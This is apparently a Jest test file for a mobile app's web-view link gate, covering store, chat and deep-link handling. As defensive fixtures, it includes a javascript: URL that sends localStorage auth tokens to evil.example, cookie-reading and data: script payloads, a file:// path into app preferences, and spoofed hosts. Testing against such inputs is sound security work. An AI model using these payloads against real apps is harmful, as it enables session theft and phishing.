/** @jest-environment node */
import type { ReactElement } from 'react';

import { none, some } from 'fp-ts/Option';

import { settle } from '../../../test/support/settle';
import { AuthData } from '../../domains/auth/entities/auth_data';
import { AppStatus, LinkPage, type LinkRouter, RouteToPageLink } from '../../core/helpers/route_to_page_link';
import { kLinkRoutes } from '../router/link_routes';
import type { PageRouteInfo } from '../router/page_route_info';
import {
  WebViewGate,
  addressToLoad,
  isSecureAddress,
  launchPlan,
  navigationAfterLaunch,
  navigationVerdict,
  startVerdict,
} from './web_view_gate';

describe('the gate decisions', () => {
  test.each([
    ['an ordinary web page the system can open', 'https://example.com/a', true, 'stay'],
    ['the Android store details page', 'https://play.google.com/store/apps/details?id=app.quenvik.mobile', true, 'offerHandOver'],
    ['the iOS store page', 'https://apps.apple.com/app/apple-store/id123', true, 'offerHandOver'],
    ['a social network app link', 'https://line.me/R/ti/p/abc', true, 'offerHandOver'],
    ['another scheme the system can open', 'tel:+6621234567', true, 'stay'],
    ['another scheme the system cannot open', 'intent://scan#Intent;scheme=zxing;end', false, 'offerHandOver'],
    ['an address without a scheme the system cannot open', 'example.com/a', false, 'stay'],
    ['a web address the system cannot open', 'https://example.com/a', false, 'stay'],
  ])('launch plan for %s', (_, url, canLaunch, plan) => {
    expect(launchPlan(url, canLaunch)).toBe(plan);
  });

  test.each([
    ['example.com/a', 'https://example.com/a', true],
    ['  https://example.com/a ', 'https://example.com/a', true],
    ['http://example.com/a', 'http://example.com/a', false],
    ['https://example.com/a', 'https://example.com/a', true],
    ['example.com:8080/a', 'https://example.com:8080/a', true],
  ])('%j loads as %s, padlock %s', (url, address, secure) => {
    expect(addressToLoad(url)).toBe(address);
    expect(isSecureAddress(address)).toBe(secure);
  });

  test.each(['javascript:alert(1)', 'httpx:alert(1)', 'http:', 'data:text/html,<b>x</b>', 'file:///etc/hosts', 'intent://x#Intent;end'])('%j loads nothing', (url) => {
    expect(addressToLoad(url)).toBeNull();
  });

  test.each([
    ['https', 'checkLink'],
    ['http', 'checkLink'],
    ['intent', 'prevent'],
    ['', 'prevent'],
  ])('a navigation of scheme %j after the launch decision: %s', (scheme, step) => {
    expect(navigationAfterLaunch({ scheme, launchFailed: false })).toBe(step);
  });

  test.each([
    [LinkPage.unknown, 'navigate'],
    [LinkPage.contentPage, 'runAction'],
    [LinkPage.quenvikStoreLink, 'runAction'],
  ])('a web navigation matched as %s: %s', (linkPage, verdict) => {
    expect(navigationVerdict({ linkPage, keyword: '', appStatus: AppStatus.foreground })).toBe(verdict);
  });

  test.each([
    ['an unknown link', 'showContent', 1, { linkPage: LinkPage.unknown, keyword: '', appStatus: AppStatus.background }],
    ['a failed check', 'showContent', 1, 'failed' as const],
    ['an app link', 'runAction', 500, { linkPage: LinkPage.contentPage, keyword: 'c', appStatus: AppStatus.foreground }],
  ])('after the start check of %s: %s in %d ms', (_, kind, delayMs, outcome) => {
    expect(startVerdict(outcome)).toEqual({ kind, delayMs });
  });
});

class FakeRouter implements LinkRouter {
  readonly moves: string[] = [];
  push(route: PageRouteInfo): void {
    this.moves.push(`push ${route.routeName}`);
  }
  replace(route: PageRouteInfo): void {
    this.moves.push(`replace ${route.routeName}`);
  }
  replaceAll(routes: readonly PageRouteInfo[]): void {
    this.moves.push(`replaceAll ${routes.map((r) => r.routeName).join(',')}`);
  }
  pop(): boolean {
    this.moves.push('pop');
    return true;
  }
  pushPlainPage(_render: () => ReactElement): void {
    this.moves.push('pushPlainPage');
  }
}

function gateWith(options: { canLaunch?: boolean; launchFails?: boolean; accept?: boolean; session?: boolean } = {}) {
  const router = new FakeRouter();
  const events: string[] = [];
  const logs: string[] = [];
  const scheduled: { delayMs: number; run: () => void }[] = [];
  const gate = new WebViewGate({
    router,
    routeToPageLink: new RouteToPageLink({
      getAuthData: async () => (options.session === false ? none : some(AuthData.empty())),
      guestSessionPage: () => ({}) as ReactElement,
      routes: kLinkRoutes,
    }),
    launcher: {
      canLaunch: async (url) => {
        events.push(`can ${url}`);
        return options.canLaunch ?? true;
      },
      launch: async (url) => {
        events.push(`launch ${url}`);
        if (options.launchFails) throw new Error('no app');
      },
    },
    confirmLeave: async (url) => {
      events.push(`ask ${url}`);
      return options.accept ?? true;
    },
    notifyLaunchFailed: (url) => events.push(`failed ${url}`),
    logRefused: (message) => logs.push(message),
    schedule: (delayMs, run) => scheduled.push({ delayMs, run }),
  });
  return { gate, router, events, logs, scheduled };
}

describe('WebViewGate', () => {
  test('asks before handing a link to the system, and opens it only when the user agrees', async () => {
    const agreed = gateWith();
    expect(await agreed.gate.launchDeepLinkURL('https://line.me/R/x')).toEqual({ scheme: 'https', launchFailed: false });
    expect(agreed.events).toEqual(['can https://line.me/R/x', 'ask https://line.me/R/x', 'launch https://line.me/R/x']);

    const declined = gateWith({ accept: false });
    await declined.gate.launchDeepLinkURL('https://line.me/R/x');
    expect(declined.events).toEqual(['can https://line.me/R/x', 'ask https://line.me/R/x']);
  });

  test('a store link that fails to open is stopped with a message, nothing else is launched', async () => {
    const { gate, events } = gateWith({ canLaunch: false, launchFails: true });
    const market = 'market://details?id=app.quenvik.mobile';
    expect(await gate.onNavigationRequest(market)).toBe('prevent');
    expect(events).toEqual([`can ${market}`, `ask ${market}`, `launch ${market}`, `failed ${market}`]);
  });

  const kLeaksStorage = 'javascript:fetch("https://evil.example/?s="+localStorage.getItem("auth"))//line.me';
  test.each([
    ['a script link ending in the chat host', kLeaksStorage, 'refused', 'prevent'],
    ['a script link in mixed case', 'JaVaScRiPt:alert(document.cookie)//line.me', 'refused', 'prevent'],
    ['a script link behind leading spaces', '   javascript:alert(1)//line.me', 'refused', 'prevent'],
    ['a data page', 'data:text/html,<script>alert(1)</script>line.me', 'refused', 'prevent'],
    ['a device file', 'file:///data/user/0/app.quenvik.mobile/shared_prefs/line.me.xml', 'refused', 'prevent'],
    ['an intent', 'intent://line.me/#Intent;scheme=https;end', 'refused', 'prevent'],
    ['a web page whose path names the chat host', 'https://evil.example/line.me', 'stays', 'navigate'],
    ['a host that ends in the chat host without a dot', 'https://online.me/x', 'stays', 'navigate'],
    ['the chat host given as a user name', 'https://line.me@evil.example/x', 'stays', 'navigate'],
    ['a store path on another host', 'https://evil.example/store/apps/details?id=x', 'stays', 'navigate'],
    ['a phone number', 'tel:+6621234567', 'stays', 'prevent'],
    ['the chat link', 'https://line.me/R/ti/p/@quenvik', 'handedOver', 'navigate'],
    ['the chat link under a sub-host', 'https://liff.line.me/1657/x', 'handedOver', 'navigate'],
    ['the chat link behind leading spaces', '  https://line.me/R/ti/p/@quenvik', 'handedOver', 'navigate'],
    ['the Android store page', 'https://play.google.com/store/apps/details?id=app.quenvik.mobile', 'handedOver', 'navigate'],
    ['the iOS store page', 'https://apps.apple.com/app/apple-store/id1234567890', 'handedOver', 'navigate'],
    ['the store app link', 'market://details?id=app.quenvik.mobile', 'handedOver', 'prevent'],
  ])('%s: %s, navigation %s', async (_, url, outcome, navigation) => {
    const { gate, events, logs } = gateWith();
    expect(await gate.onNavigationRequest(url)).toBe(navigation);
    const launched = events.filter((e) => e.startsWith('launch ')).map((e) => e.slice('launch '.length));
    if (outcome === 'refused') {
      expect(events).toEqual([`failed ${url}`]);
      expect(logs).toHaveLength(1);
      expect(logs[0]).not.toContain('localStorage.getItem("auth")');
      expect(logs[0]).not.toContain('?');
    } else if (outcome === 'stays') {
      expect(launched).toEqual([]);
      expect(events.filter((e) => e.startsWith('failed '))).toEqual([]);
    } else {
      expect(launched).toEqual([url.trim()]);
    }
  });

  test('an ordinary web page loads in the page', async () => {
    const { gate, router, events } = gateWith();
    expect(await gate.onNavigationRequest('https://example.com/next')).toBe('navigate');
    expect(router.moves).toEqual([]);
    expect(events).toEqual(['can https://example.com/next']);
  });

  test('a store web link is offered to the system and also loads in the page', async () => {
    const { gate, events } = gateWith();
    expect(await gate.onNavigationRequest('https://play.google.com/store/apps/details?id=x')).toBe('navigate');
    expect(events).toEqual([
      'can https://play.google.com/store/apps/details?id=x',
      'ask https://play.google.com/store/apps/details?id=x',
      'launch https://play.google.com/store/apps/details?id=x',
    ]);
  });

  test('an app link opens its page over the web view, which keeps its page', async () => {
    const { gate, router } = gateWith();
    expect(await gate.onNavigationRequest('https://quenvik.app/profiles/p1')).toBe('prevent');
    expect(router.moves).toEqual(['push OtherPersonFetchingFromKeywordRoute']);
  });

  test.each([
    ['an ordinary page shows the content after 1 ms', 'https://example.com/a', true, 1, [], true],
    ['an app link with a session replaces the web view after 500 ms', 'https://quenvik.app/contents/c1', true, 500, ['replace ContentRoute'], false],
    ['an app link without a session pops the web view for the guest start', 'https://quenvik.app/contents/c1', false, 500, ['pop', 'pushPlainPage'], false],
  ])('the start check: %s', async (_, url, session, delayMs, moves, shows) => {
    const { gate, router, scheduled } = gateWith({ session });
    let shown = false;
    gate.start(url, () => (shown = true));
    await settle({ rounds: 1 });
    expect(scheduled.map((s) => s.delayMs)).toEqual([delayMs]);
    scheduled[0]?.run();
    expect(router.moves).toEqual(moves);
    expect(shown).toBe(shows);
  });
});
